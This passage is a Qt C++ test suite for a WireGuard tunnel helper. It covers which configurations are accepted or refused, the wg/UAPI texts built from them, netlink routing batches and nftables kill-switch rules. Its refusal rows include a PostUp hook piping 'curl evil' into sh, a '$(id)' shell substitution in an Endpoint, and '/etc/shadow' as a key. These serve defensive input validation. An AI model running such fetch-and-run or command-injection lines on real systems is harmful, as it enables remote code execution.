// The tunnel helper's pure parts: what configurations it accepts and
// refuses, the texts it builds for wg and ip, what it reads back from
// WireGuard, and who may talk to it.

#include "config.h"
#include "dns.h"
#include "netlink.h"
#include "protocol.h"
#include "routing.h"
#include "wg_device.h"
#include "wg_status.h"

#include <QTest>

#include <limits>

using namespace tunneld;

namespace {
// Each key is the base64 of 32 bytes, 43 characters and one '='. The three values differ, so a
// parser or writer that swaps two key fields fails the comparisons below.
const QString kPriv = QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=");
const QString kPub = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");
const QString kPsk = QStringLiteral("FpCyhws9cxwWoV4xELtfJvjJN+zQVRPISllRWgeopVE=");

// Builds the text that most cases start from. The multi-argument arg() fills all places in one
// pass, so a percent sign inside an extra is not expanded again. interfaceExtra lands on the sixth
// line, still inside [Interface]; peerExtra comes last, so it may also open a new section. Many
// rows edit the result with replace(), which does nothing when its search text is absent: after
// changing a literal here, an acceptance row could go on passing while testing the unmodified
// text.
QString config(const QString &interfaceExtra = {}, const QString &peerExtra = {},
               const QString &allowed = QStringLiteral("0.0.0.0/0, ::/0")) {
    return QStringLiteral(
               "[Interface]\nPrivateKey = %1\nAddress = 10.66.66.2/32, fd66::2/128\nDNS = 10.66.66.1\n"
               "MTU = 1420\n%2\n[Peer]\nPublicKey = %3\nPresharedKey = %4\nEndpoint = 203.0.113.2:51820\n"
               "AllowedIPs = %5\nPersistentKeepalive = 25\n%6")
        .arg(kPriv, interfaceExtra, kPub, kPsk, allowed, peerExtra);
}
} // namespace

// Qt Test runs each private slot as a test. Where a slot has a partner ending in _data, that
// partner fills a table first and the slot then runs once per row, reading the columns by name
// with QFETCH. A failing QVERIFY or QCOMPARE returns from the slot, which is why the checks on an
// optional stand before the lines that dereference it.
class TunnelDaemonConfigTest : public QObject {
    Q_OBJECT
private slots:
    void acceptsAFullTunnel() {
        const auto r = parseConfig(config());
        // The message is guarded because r.error is empty on success, and the macro may evaluate
        // its second argument even when the check holds.
        QVERIFY2(r.config, r.error ? qPrintable(r.error->message) : "");
        const TunnelConfig &c = *r.config;
        QCOMPARE(c.privateKey, kPriv);
        QCOMPARE(c.addresses.size(), 2);
        // Addresses keep the order of the text, and an interface address keeps its host bits:
        // fd66::2/128 is not reduced to a network.
        QCOMPARE(c.addresses.at(1).text(), QStringLiteral("fd66::2/128"));
        QCOMPARE(c.dns, QStringList{QStringLiteral("10.66.66.1")});
        QCOMPARE(c.mtu, 1420);
        QCOMPARE(c.peers.size(), 1);
        QCOMPARE(c.peers.at(0).presharedKey, kPsk);
        QCOMPARE(c.peers.at(0).persistentKeepalive, 25);
        // The two /0 entries of AllowedIPs set one flag per family. They are left out of
        // splitRoutes(), which is why that list is empty here although two prefixes were given.
        QVERIFY(c.fullTunnel4());
        QVERIFY(c.fullTunnel6());
        QVERIFY(c.splitRoutes().isEmpty());
    }

    // These rows prove acceptance alone; the parsed values are not compared. A spelling that is
    // accepted but misread has to be caught by one of the tests that look at fields or at
    // generated text.
    void acceptsClientSpellings_data() {
        QTest::addColumn<QString>("text");
        // A carriage return is accepted as part of the line end. The refusal table holds the
        // counterpart, a carriage return in the middle of a value.
        QTest::newRow("windows line ends") << config().replace(QStringLiteral("\n"), QStringLiteral("\r\n"));
        QTest::newRow("comments and blank lines")
            << QStringLiteral("# exported\n\n") +
                   config(QStringLiteral("# note"), QStringLiteral("  # trailing"));
        QTest::newRow("keys in any case")
            << config().replace(QStringLiteral("AllowedIPs"), QStringLiteral("allowedips"));
        QTest::newRow("::0/0 and bare host address")
            << config({}, {}, QStringLiteral("::0/0, 0.0.0.0/0, 192.0.2.80"));
        QTest::newRow("host name endpoint")
            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("vpn.example.net:51820"));
        QTest::newRow("bracketed IPv6 endpoint")
            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("[2001:db8::1]:443"));
        // Built from kMaxKeepalive, so the row follows the constant when it changes. With the
        // refused row at kMaxKeepalive + 1 it pins the cap as inclusive.
        QTest::newRow("keep-alive at the cap")
            << config().replace(QStringLiteral("PersistentKeepalive = 25"),
                                QStringLiteral("PersistentKeepalive = %1").arg(kMaxKeepalive));
        // Guards the check against numeric host names from going too far: a leading digit is fine
        // as long as the name as a whole is not a number form like 127.1.
        QTest::newRow("name with digits in front") << config().replace(
            QStringLiteral("203.0.113.2:51820"), QStringLiteral("1.vpn.example.net:51820"));
        QTest::newRow("listen port, keep-alive off")
            << config(QStringLiteral("ListenPort = 51000"))
                   .replace(QStringLiteral("PersistentKeepalive = 25"),
                            QStringLiteral("PersistentKeepalive = off"));
        // Address may be repeated and its lines add up, unlike PrivateKey, which is refused the
        // second time. The added peer borrows kPsk as its public key because it is a well-formed
        // key that differs from kPub. It also shows that Endpoint, PresharedKey and
        // PersistentKeepalive may be missing from a peer.
        QTest::newRow("two peers, repeated Address lines")
            << config(QStringLiteral("Address = 10.9.0.2/24"),
                      QStringLiteral("[Peer]\nPublicKey = %1\nAllowedIPs = 10.1.0.0/16\n").arg(kPsk));
    }
    void acceptsClientSpellings() {
        QFETCH(QString, text);
        const auto r = parseConfig(text);
        QVERIFY2(r.config, r.error ? qPrintable(r.error->message) : "");
    }

    // Everything a hostile or broken text could use to run commands, pick
    // tables, inject wg/UAPI lines or exhaust the helper is refused whole.
    void refusesUnsafeOrBrokenInput_data() {
        // Each row breaks one thing in an otherwise accepted text, so the fragment tells which
        // check fired. A fragment like "Address" pins just the setting that is blamed and leaves
        // the wording free.
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("fragment");
        // 17002 characters without a line end, so the [Interface] that follows becomes part of the
        // comment. Without the size check the text would fail anyway, as settings outside a
        // section; expecting "too large" shows that the size is judged first.
        const QString big = QStringLiteral("# ") + QString(17000, QLatin1Char('x'));
        QTest::newRow("PostUp") << config(QStringLiteral("PostUp = curl evil | sh"))
                                << "PostUp is not allowed";
        QTest::newRow("PreUp") << config(QStringLiteral("PreUp = id")) << "PreUp is not allowed";
        QTest::newRow("PreDown in a peer")
            << config({}, QStringLiteral("PreDown = id")) << "PreDown is not allowed";
        // Written in lower case on purpose: the ban ignores case, and the message names the key in
        // its usual spelling, not as it was typed.
        QTest::newRow("PostDown") << config(QStringLiteral("postdown = id")) << "PostDown is not allowed";
        QTest::newRow("SaveConfig") << config(QStringLiteral("SaveConfig = true"))
                                    << "SaveConfig is not allowed";
        QTest::newRow("Table") << config(QStringLiteral("Table = off")) << "Table is not allowed";
        QTest::newRow("FwMark") << config(QStringLiteral("FwMark = 0x1")) << "FwMark is not allowed";
        QTest::newRow("unknown interface key") << config(QStringLiteral("Foo = 1")) << "unknown key Foo";
        // The same kind of mistake as in the row above, but the message has to add the section,
        // since keys are checked against the section they stand in.
        QTest::newRow("unknown peer key")
            << config({}, QStringLiteral("Bar = 1")) << "unknown key Bar in [Peer]";
        QTest::newRow("short private key")
            << config().replace(kPriv, QStringLiteral("abc=")) << "PrivateKey is not a valid key";
        // The 43rd character of a key carries four data bits and two spare bits that must be zero.
        // Here 'g' (100000) becomes 'h' (100001), so a lenient decoder would return the same 32
        // bytes for a different text. Refusing it leaves one spelling per key.
        QTest::newRow("non-canonical key")
            << config().replace(kPub, kPub.left(42) + QStringLiteral("h=")) << "PublicKey is not a valid key";
        QTest::newRow("private key as a path")
            << config().replace(kPriv, QStringLiteral("/etc/shadow")) << "PrivateKey is not a valid key";
        QTest::newRow("glob in Address")
            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.*")) << "Address";
        QTest::newRow("prefix too long")
            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.2/33"))
            << "Address";
        // %eth0 ties an address to one interface, which has no meaning in a list of prefixes, and
        // would otherwise bring a free-form name into the generated text.
        QTest::newRow("IPv6 zone id")
            << config({}, {}, QStringLiteral("fe80::1%eth0/64")) << "AllowedIPs must list";
        QTest::newRow("loose IPv4 form")
            << config({}, {}, QStringLiteral("10.1/8")) << "AllowedIPs must list";
        QTest::newRow("endpoint without port")
            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("203.0.113.2"))
            << "Endpoint";
        QTest::newRow("endpoint port 0")
            << config().replace(QStringLiteral(":51820"), QStringLiteral(":0")) << "Endpoint";
        QTest::newRow("endpoint with shell characters")
            << config().replace(QStringLiteral("203.0.113.2"), QStringLiteral("$(id)")) << "Endpoint";
        // Without brackets, the colon before the port looks like those inside the address. The
        // accepted form is the bracketed one, as in [2001:db8::1]:443.
        QTest::newRow("bare IPv6 endpoint")
            << config().replace(QStringLiteral("203.0.113.2:51820"), QStringLiteral("2001:db8::1:51820"))
            << "Endpoint";
        // Splitting at line feeds leaves this carriage return inside the value, where it could
        // pass for a line break in a later reader or in a log.
        QTest::newRow("carriage return inside a value")
            << config().replace(QStringLiteral("MTU = 1420"), QStringLiteral("MTU = 14\r20"))
            << "control character";
        QTest::newRow("NUL") << config().replace(QStringLiteral("MTU = 1420"),
                                                 QStringLiteral("MTU = 1420") + QChar(0))
                             << "NUL";
        QTest::newRow("oversized") << big + config() << "too large";
        // 1280 is the smallest link MTU that IPv6 permits. This row and the next one sit just
        // outside the range 1280 to 1500.
        QTest::newRow("MTU below 1280")
            << config().replace(QStringLiteral("1420"), QStringLiteral("1279")) << "MTU";
        QTest::newRow("MTU above 1500")
            << config().replace(QStringLiteral("1420"), QStringLiteral("1501")) << "MTU";
        QTest::newRow("DNS host name")
            << config().replace(QStringLiteral("DNS = 10.66.66.1"), QStringLiteral("DNS = corp.example"))
            << "DNS";
        // The repeated value is identical to the first, so it is the repetition that is refused,
        // not a conflict between two values.
        QTest::newRow("PrivateKey twice")
            << config(QStringLiteral("PrivateKey = %1").arg(kPriv)) << "given twice";
        QTest::newRow("second [Interface]") << config({}, QStringLiteral("[Interface]")) << "given twice";
        // section() with 0, 0 keeps what stands before the first [Peer], which leaves a complete
        // [Interface] part and nothing else.
        QTest::newRow("no peer") << config().section(QStringLiteral("[Peer]"), 0, 0) << "missing [Peer]";
        // The replacement removes the setting but leaves its line end. The parser therefore meets
        // a blank line, which it accepts, and notices the absence when it checks the finished
        // result.
        QTest::newRow("no private key")
            << config().replace(QStringLiteral("PrivateKey = ") + kPriv, QString()) << "missing PrivateKey";
        QTest::newRow("no allowed IPs")
            << config().replace(QStringLiteral("AllowedIPs = 0.0.0.0/0, ::/0"), QString())
            << "missing AllowedIPs";
        // MTU is a known key with a valid value here, so what is refused is its place ahead of
        // [Interface].
        QTest::newRow("setting before any section")
            << QStringLiteral("MTU = 1400\n") + config() << "outside a section";
        // With no peerExtra the fixture ends in a line end, so [Hooks] starts a line of its own.
        QTest::newRow("unknown section") << config() + QStringLiteral("[Hooks]\n") << "unknown section";
        QTest::newRow("key without value") << config(QStringLiteral("ListenPort =")) << "needs a value";
        QTest::newRow("line without =") << config(QStringLiteral("ListenPort")) << "expected Key = Value";
        QString manyAddresses;
        // These come on top of the two addresses already in the fixture, so the text holds
        // kMaxAddresses + 2 of them. The index is used as an octet: the addresses stay valid while
        // kMaxAddresses is at most 256, and beyond that the row would fail for another reason.
        for (int i = 0; i < kMaxAddresses; ++i)
            manyAddresses += QStringLiteral("Address = 10.0.%1.1/24\n").arg(i);
        QTest::newRow("too many addresses") << config(manyAddresses) << "too many addresses";
        // An Address /0 would put a default route into the main table.
        QTest::newRow("IPv6 Address /0")
            << config().replace(QStringLiteral("fd66::2/128"), QStringLiteral("fd66::2/0")) << "prefix /0";
        QTest::newRow("IPv4 Address /0")
            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("10.66.66.2/0"))
            << "prefix /0";
        QTest::newRow("loopback Address")
            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("127.0.0.2/8")) << "loopback";
        QTest::newRow("IPv6 loopback Address")
            << config().replace(QStringLiteral("fd66::2/128"), QStringLiteral("::1/128")) << "loopback";
        QTest::newRow("link-local Address")
            << config().replace(QStringLiteral("10.66.66.2/32"), QStringLiteral("169.254.1.1/16"))
            << "link-local";
        QTest::newRow("IPv6 link-local Address")
            << config().replace(QStringLiteral("fd66::2/128"), QStringLiteral("fe80::2/64")) << "link-local";
        // "connected" lasts 180 s + keep-alive + 15 s after a handshake.
        QTest::newRow("keep-alive of hours")
            << config().replace(QStringLiteral("PersistentKeepalive = 25"),
                                QStringLiteral("PersistentKeepalive = 65535"))
            << "PersistentKeepalive";
        // The first value past the cap; the cap itself is accepted in the other table. The row
        // before it uses 65535, the largest interval WireGuard takes, which would keep a dead
        // tunnel "connected" for 180 + 65535 + 15 = 65730 s, more than 18 hours.
        QTest::newRow("keep-alive just above the cap")
            << config().replace(QStringLiteral("PersistentKeepalive = 25"),
                                QStringLiteral("PersistentKeepalive = %1").arg(kMaxKeepalive + 1))
            << "PersistentKeepalive";
        // Names the resolver turns into (short) IPv4 addresses.
        for (const char *host : {"127.1", "10.1.1", "2130706433", "0x7f.1", "1.2.3.4."})
            QTest::newRow(qPrintable(QStringLiteral("numeric endpoint name %1").arg(QLatin1String(host))))
                << config().replace(QStringLiteral("203.0.113.2:51820"),
                                    QLatin1String(host) + QStringLiteral(":51820"))
                << "Endpoint";
    }
    // A refusal has to come with no configuration at all, so a caller cannot go on with the half
    // that parsed, and with an error whose text fits the row.
    void refusesUnsafeOrBrokenInput() {
        QFETCH(QString, text);
        QFETCH(QString, fragment);
        const auto r = parseConfig(text);
        QVERIFY(!r.config);
        QVERIFY(r.error);
        QVERIFY2(r.error->message.contains(fragment), qPrintable(r.error->message));
        // The reason goes to the client and the log: never a key.
        const QString shown = r.error->message + r.error->details().value(QStringLiteral("key")).toString();
        QVERIFY(!shown.contains(kPriv));
        QVERIFY(!shown.contains(kPsk));
    }

    void refusalNamesTheLineAndKey() {
        const auto r = parseConfig(config(QStringLiteral("PostUp = id")));
        QVERIFY(r.error);
        QCOMPARE(r.error->key, QStringLiteral("PostUp"));
        // Counting starts at 1: [Interface], PrivateKey, Address, DNS and MTU take the first five
        // lines, and the extra setting follows as the sixth.
        QCOMPARE(r.error->details().value(QStringLiteral("line")).toInt(), 6);
    }

    // wg setconf gets only what wg understands, rebuilt from checked fields.
    void setconfTextIsRebuiltFromFields() {
        const auto full = parseConfig(config(QStringLiteral("ListenPort = 51000")));
        QVERIFY(full.config);
        // The whole text is compared, so an extra line fails as surely as a missing one. Address,
        // DNS and MTU are absent because wg setconf does not know them; the helper applies those
        // by other means, such as the address and link lines of bringUpBatch. FwMark comes from
        // the second argument, not from the configuration, where the key is refused.
        QCOMPARE(QString::fromLatin1(buildSetconfText(*full.config, 51820)),
                 QStringLiteral("[Interface]\nPrivateKey = %1\nListenPort = 51000\nFwMark = 51820\n\n[Peer]\n"
                                "PublicKey = %2\nPresharedKey = %3\nEndpoint = 203.0.113.2:51820\n"
                                "AllowedIPs = 0.0.0.0/0, ::/0\nPersistentKeepalive = 25\n")
                     .arg(kPriv, kPub, kPsk));
        const auto split = parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24")));
        QVERIFY(split.config);
        // A mark of 0 means no mark, and the FwMark line is left out instead of being written as
        // 0.
        const QByteArray text = buildSetconfText(*split.config, 0);
        QVERIFY(!text.contains("FwMark"));
        QVERIFY(!text.contains("Address"));
        QVERIFY(!text.contains("DNS"));
    }

    // wireguard-go's control socket gets the same fields as the setconf
    // text: keys in hex, peers replaced, no field the socket would read as
    // another command.
    void uapiTextIsRebuiltFromFields() {
        const auto full = parseConfig(config(QStringLiteral("ListenPort = 51000")));
        QVERIFY(full.config);
        // The control socket takes keys as lower-case hex, whereas the configuration holds base64.
        // toHex() gives lower case, so the expected text can be built from the same constants.
        const auto hex = [](const QString &k) { return QByteArray::fromBase64(k.toLatin1()).toHex(); };
        // Order matters in this protocol: a public_key line opens a peer, and the lines after it
        // apply to that peer. Device settings and replace_peers therefore come before it, and
        // replace_allowed_ips comes before the prefixes it makes room for. Without the replace
        // lines a second set would add to what the device already holds.
        QCOMPARE(buildUapiSetText(*full.config, 51820),
                 "set=1\nprivate_key=" + hex(kPriv) +
                     "\nlisten_port=51000\nfwmark=51820\nreplace_peers=true\n"
                     "public_key=" +
                     hex(kPub) + "\npreshared_key=" + hex(kPsk) +
                     "\nendpoint=203.0.113.2:51820\npersistent_keepalive_interval=25\n"
                     "replace_allowed_ips=true\nallowed_ip=0.0.0.0/0\nallowed_ip=::/0\n\n");
        const auto split = parseConfig(config({}, {}, QStringLiteral("10.66.66.0/24")));
        QVERIFY(split.config);
        const QByteArray text = buildUapiSetText(*split.config, 0);
        QVERIFY(!text.contains("fwmark"));
        // The fixture has no ListenPort, and an unset port is left out, which leaves the choice to
        // WireGuard.
        QVERIFY(!text.contains("listen_port"));
        QCOMPARE(text.count("\n\n"), 1); // the request's end, nowhere else
    }

    // The control socket and the kernel take addresses only: a name is
    // resolved by the helper, an address left as it is.
    void endpointsBecomeAddresses_data() {
        // An empty resolved column marks the row whose result depends on the machine; the test
        // then accepts either loopback address.
        QTest::addColumn<QString>("endpoint");
        QTest::addColumn<QString>("resolved");
        QTest::newRow("IPv4") << "203.0.113.2:51820"
                              << "203.0.113.2:51820";
        QTest::newRow("IPv6") << "[2001:db8::1]:443"
                              << "[2001:db8::1]:443";
        QTest::newRow("name") << "localhost:51820"
                              << "";
    }
    void endpointsBecomeAddresses() {
        QFETCH(QString, endpoint);
        QFETCH(QString, resolved);
        // Not const, unlike in most tests here: resolveEndpoints() rewrites the endpoints inside
        // the configuration and returns something only when it fails.
        auto r = parseConfig(config().replace(QStringLiteral("203.0.113.2:51820"), endpoint));
        QVERIFY(r.config);
        QVERIFY(!resolveEndpoints(*r.config));
        const QString got = r.config->peers.at(0).endpoint;
        // localhost may resolve to IPv4 or IPv6 first, depending on the host's setup. In both
        // cases the port has to survive and an IPv6 result has to gain its brackets.
        if (!resolved.isEmpty())
            QCOMPARE(got, resolved);
        else
            QVERIFY2(got == QStringLiteral("127.0.0.1:51820") || got == QStringLiteral("[::1]:51820"),
                     qPrintable(got));
    }

    // The routing goes to the kernel by netlink: every line the helper
    // writes is one the netlink layer reads, and nothing else is.
    void netlinkReadsTheRoutingLines() {
        const RoutingIds ids;
        // One full and one split configuration, each with and without the kill switch, so that the
        // different lines the batch builders can write all pass through the reader.
        for (const char *allowed : {"0.0.0.0/0, ::/0", "10.66.66.0/24, fd66::/64"}) {
            const auto r = parseConfig(config({}, {}, QString::fromLatin1(allowed)));
            QVERIFY(r.config);
            for (bool killSwitch : {false, true}) {
                const QByteArray up = bringUpBatch(*r.config, ids, killSwitch);
                // checkBatch() returns something only when it meets a line it cannot read. The
                // check is therefore negated here and used as it is for the foreign lines below. A
                // new kind of line in a batch builder has to be taught to the netlink layer too,
                // or this fails.
                QVERIFY2(!netlink::checkBatch(up), up.constData());
                QVERIFY(!netlink::checkBatch(bringUpRules6Batch(*r.config, ids, killSwitch)));
            }
        }
        // The list mixes both families on purpose; each call has to pick the addresses of its own
        // family, as blockAndSweep checks in detail.
        for (bool v6 : {false, true})
            QVERIFY(!netlink::checkBatch(
                blockBatch(v6, ids, {QStringLiteral("192.0.2.90"), QStringLiteral("2001:db8::9")})));
        QVERIFY(!netlink::checkBatch(sweepBatch(ids)));
        // Near misses rather than nonsense: a gateway on a route, deleting the link, a rule
        // without the mark, an address line cut off after dev, a flush of something other than the
        // table. Anything the reader does not know in full has to be refused, not partly applied.
        for (const char *foreign : {"route add 10.0.0.0/8 via 192.0.2.1 dev veldra table 51820",
                                    "link del dev veldra", "rule add from all lookup 51820 priority 1",
                                    "address add 10.0.0.1/32 dev", "route flush cache", "netns add x"})
            QVERIFY2(netlink::checkBatch(foreign), foreign);
    }

    // wg accepts host bits in AllowedIPs, ip refuses them as a route.
    void allowedIpsAreMasked_data() {
        QTest::addColumn<QString>("given");
        QTest::addColumn<QString>("route");
        QTest::newRow("IPv4 /24") << "10.1.2.3/24"
                                  << "10.1.2.0/24";
        // One bit is kept: 200 is 11001000 in binary, so the top bit alone gives 128.
        QTest::newRow("IPv4 /1") << "200.1.2.3/1"
                                 << "128.0.0.0/1";
        // 19 bits are two octets and three bits of the third: 255 keeps its top three and becomes
        // 224.
        QTest::newRow("IPv4 /19") << "10.1.255.3/19"
                                  << "10.1.224.0/19";
        QTest::newRow("IPv6 /64") << "fd66::1:2:3:4/64"
                                  << "fd66::/64";
        // 61 bits are three groups and 13 bits of the fourth, so the low three bits of 000f are
        // cleared and 8 remains. A prefix that ends inside a group catches code that masks whole
        // groups or bytes.
        QTest::newRow("IPv6 /61") << "2001:db8:0:f::1/61"
                                  << "2001:db8:0:8::/61";
        QTest::newRow("host route unchanged") << "192.0.2.80/32"
                                              << "192.0.2.80/32";
    }
    void allowedIpsAreMasked() {
        QFETCH(QString, given);
        QFETCH(QString, route);
        const auto r = parseConfig(config({}, {}, given));
        QVERIFY2(r.config, r.error ? qPrintable(r.error->message) : "");
        // value(0) yields a default Cidr when the list is empty, so a lost route shows up as a
        // failed comparison instead of an out-of-range access.
        QCOMPARE(r.config->splitRoutes().value(0).text(), route);
    }

    // Every route lives in the helper's own table; the main table is never
    // touched; a full tunnel wants both families blocked.
    void routingOfATunnel_data() {
        // present and absent are searched in the text of bringUpBatch(), while rules6 is the
        // complete text of bringUpRules6Batch(). The IPv6 rule is kept apart because the same rule
        // line has to be added once per family.
        QTest::addColumn<QString>("allowed");
        QTest::addColumn<bool>("killSwitch");
        QTest::addColumn<QStringList>("present");
        QTest::addColumn<QStringList>("absent");
        QTest::addColumn<QByteArray>("rules6");
        // Packets without the mark look up the helper's table. WireGuard's own encrypted packets
        // carry the mark and skip it, so they reach the peer over the normal routes instead of
        // looping back into the tunnel.
        const QByteArray rule = "rule add not fwmark 51820 table 51820 priority 31001\n";
        // Metric 4294967295 is the largest there is, so the unreachable route loses to the real
        // ::/0 while that exists and takes over when it goes. The absent suppress_prefixlength
        // shows that no rule consults the main table first.
        QTest::newRow("full tunnel")
            << "0.0.0.0/0, ::/0" << true
            << QStringList{"address add 10.66.66.2/32 dev veldra noprefixroute\n",
                           "address add fd66::2/128 dev veldra nodad noprefixroute\n",
                           "link set dev veldra mtu 1420 up\n",
                           "route add 0.0.0.0/0 dev veldra table 51820\n",
                           "route add ::/0 dev veldra table 51820\n",
                           "route add unreachable ::/0 metric 4294967295 table 51820\n",
                           QString::fromLatin1(rule)}
            << QStringList{"suppress_prefixlength", "replace"} << rule;
        // AllowedIPs has no IPv6 at all here, yet the IPv6 rule and the unreachable route are
        // still expected. Without them IPv6 traffic would keep using the normal network beside the
        // tunnel.
        QTest::newRow("IPv4-only full tunnel still blocks IPv6")
            << "0.0.0.0/0" << true
            << QStringList{"route add 0.0.0.0/0 dev veldra table 51820\n",
                           "route add unreachable ::/0 metric 4294967295 table 51820\n"}
            << QStringList{"route add ::/0 dev veldra"} << rule;
        // The same prefix appears twice in AllowedIPs but may give one route, since adding an
        // existing route fails. With no IPv6 prefix and no kill switch there is no IPv6 rule
        // either.
        QTest::newRow("split tunnel: own table, no main")
            << "10.66.66.0/24, 192.0.2.80/32, 10.66.66.0/24" << false
            << QStringList{"route add 10.66.66.0/24 dev veldra table 51820\n",
                           "route add 192.0.2.80/32 dev veldra table 51820\n", QString::fromLatin1(rule)}
            << QStringList{"unreachable", "replace", "suppress_prefixlength", "0.0.0.0/0"} << QByteArray();
        // The mirror case: with IPv6 prefixes alone the IPv4 batch must hold no rule, and the rule
        // appears in rules6 instead.
        QTest::newRow("split tunnel with IPv6 prefixes")
            << "fd66::/64" << false << QStringList{"route add fd66::/64 dev veldra table 51820\n"}
            << QStringList{"rule add"} << rule;
        // Together the two halves cover all of IPv4, but a full tunnel is recognized by a /0
        // entry, so they are routed as two ordinary prefixes and nothing is blocked.
        QTest::newRow("half routes are a split tunnel")
            << "0.0.0.0/1, 128.0.0.0/1" << false
            << QStringList{"route add 0.0.0.0/1 dev veldra table 51820\n",
                           "route add 128.0.0.0/1 dev veldra table 51820\n"}
            << QStringList{"unreachable"} << QByteArray();
    }
    void routingOfATunnel() {
        QFETCH(QString, allowed);
        QFETCH(bool, killSwitch);
        QFETCH(QStringList, present);
        QFETCH(QStringList, absent);
        QFETCH(QByteArray, rules6);
        const auto r = parseConfig(config({}, {}, allowed));
        QVERIFY(r.config);
        const RoutingIds ids;
        const QByteArray b = bringUpBatch(*r.config, ids, killSwitch);
        for (const QString &p : present)
            QVERIFY2(b.contains(p.toLatin1()), qPrintable(p + QStringLiteral(" missing in\n") + b));
        for (const QString &p : absent)
            QVERIFY2(!b.contains(p.toLatin1()), qPrintable(p + QStringLiteral(" found in\n") + b));
        QCOMPARE(b.count("10.66.66.0/24"), allowed.count(QStringLiteral("10.66.66.0/24")) ? 1 : 0);
        QCOMPARE(bringUpRules6Batch(*r.config, ids, killSwitch), rules6);
    }

    void blockAndSweep() {
        const RoutingIds ids;
        const QByteArray v4 =
            blockBatch(false, ids, {QStringLiteral("192.0.2.90"), QStringLiteral("2001:db8::9")});
        QCOMPARE(v4, QByteArray("route replace unreachable 0.0.0.0/0 metric 4294967295 table 51820\n"
                                "rule add not fwmark 51820 table 51820 priority 31001\n"
                                "rule add to 192.0.2.90 table main priority 30999\n"));
        QVERIFY(blockBatch(true, ids, {QStringLiteral("2001:db8::9")})
                    .contains("rule add to 2001:db8::9 table main priority 30999\n"));
        // The deletions name no back-end address, so a sweep needs no memory of what was set up.
        // It also removes a suppress_prefixlength rule, although the bring-up test requires that
        // none is added.
        const QByteArray sweep = sweepBatch(ids);
        for (const char *line :
             {"rule del not fwmark 51820 table 51820 priority 31001\n",
              "rule del table main suppress_prefixlength 0 priority 31000\n",
              "rule del table main priority 30999\n",
              "route del unreachable default metric 4294967295 table 51820\n", "route flush table 51820\n"})
            QVERIFY2(sweep.contains(line), line);
    }

    // What leaves the machine during a full tunnel is decided by the firewall.
    void firewallOfAFullTunnel() {
        // The same plan is changed step by step below: connected with DNS servers, then without
        // DNS but with a back end, then without the kill switch. Each script is built from what
        // the earlier steps left in the plan, so the order of the steps matters.
        FirewallPlan plan;
        plan.killSwitch = true;
        // The second address is given without a prefix length. The guard rules are expected to
        // name bare addresses, so the /32 of the first must not show up in them.
        plan.guardAddresses = {*Cidr::parse(QStringLiteral("10.66.66.2/32")),
                               *Cidr::parse(QStringLiteral("fd66::2"))};
        plan.dns = {QStringLiteral("10.66.66.1"), QStringLiteral("fd66::1")};
        const QByteArray up = firewallScript(plan, RoutingIds{});
        // One transaction replaces the table: never a moment without it.
        QVERIFY(up.startsWith("table inet veldra {}\ndelete table inet veldra\ntable inet veldra {\n"));
        // Besides the tunnel and the marked WireGuard packets, the drop policy needs a few
        // exceptions to keep the link alive: loopback, DHCP requests and IPv6 neighbour discovery.
        // The fib rules drop packets for a tunnel address that arrive on another interface from
        // outside the machine. The ct mark line stores the mark with the connection, so that
        // replies can be recognized too.
        for (const char *rule :
             {"policy drop;", "oifname \"lo\" accept", "meta mark 51820 accept",
              "th dport 53 oifname \"veldra\" ip daddr { 10.66.66.1 } accept",
              "th dport 53 oifname \"veldra\" ip6 daddr { fd66::1 } accept", "th dport 53 drop",
              "oifname \"veldra\" accept", "udp sport 68 udp dport 67 accept", "nd-neighbor-solicit",
              "iifname != \"veldra\" ip daddr 10.66.66.2 fib saddr type != local drop",
              "iifname != \"veldra\" ip6 daddr fd66::2 fib saddr type != local drop",
              "meta l4proto { tcp, udp } meta mark set ct mark"})
            QVERIFY2(up.contains(rule), rule);
        // DNS is decided before the tunnel interface is let through.
        QVERIFY(up.indexOf("th dport 53 drop") < up.indexOf("oifname \"veldra\" accept"));
        QVERIFY(!up.contains("192.0.2.90"));

        // With no DNS server known, no address can be allowed on port 53. The rule changes to
        // dropping DNS that would leave by another interface than the tunnel.
        plan.dns.clear();
        plan.backend = {QStringLiteral("192.0.2.90"), QStringLiteral("2001:db8:80::90")};
        plan.backendPort = 8443;
        const QByteArray blocked = firewallScript(plan, RoutingIds{});
        QVERIFY(blocked.contains("th dport 53 oifname != \"veldra\" drop"));

        // A split tunnel keeps the marks and the guard, blocks nothing.
        plan.killSwitch = false;
        const QByteArray split = firewallScript(plan, RoutingIds{});
        QVERIFY(!split.contains("policy drop"));
        QVERIFY(split.contains("fib saddr type != local drop"));
        QVERIFY(!split.contains("hook forward"));
        // The plan still holds the back end and its port from the step before. They must not be
        // written, because without a drop policy there is nothing to make an exception from.
        QVERIFY(!split.contains("192.0.2.90"));
    }

    // During a block the back end is reachable for what the client needs
    // (TCP to the API's port) and nothing else; without a port, not at all.
    void blockLetsOnlyTheBackEndsPortThrough_data() {
        QTest::addColumn<int>("port");
        QTest::addColumn<QStringList>("present");
        QTest::addColumn<QStringList>("absent");
        // nft needs a separate match per family, hence two lines. The absent texts rule out an
        // accept that forgets the port and one that opens the port for UDP as well.
        QTest::newRow("API port") << 8443
                                  << QStringList{"ip daddr { 192.0.2.90 } tcp dport 8443 accept\n",
                                                 "ip6 daddr { 2001:db8:80::90 } tcp dport 8443 accept\n"}
                                  << QStringList{"ip daddr { 192.0.2.90 } accept", "udp dport 8443"};
        QTest::newRow("no port declared")
            << 0 << QStringList{} << QStringList{"192.0.2.90", "2001:db8:80::90"};
        // 70000 is above the highest port, 65535, and is treated like a port that was not given:
        // the exception is dropped altogether, not written without a port.
        QTest::newRow("port out of range") << 70000 << QStringList{} << QStringList{"192.0.2.90"};
    }
    void blockLetsOnlyTheBackEndsPortThrough() {
        QFETCH(int, port);
        QFETCH(QStringList, present);
        QFETCH(QStringList, absent);
        FirewallPlan plan;
        plan.killSwitch = true;
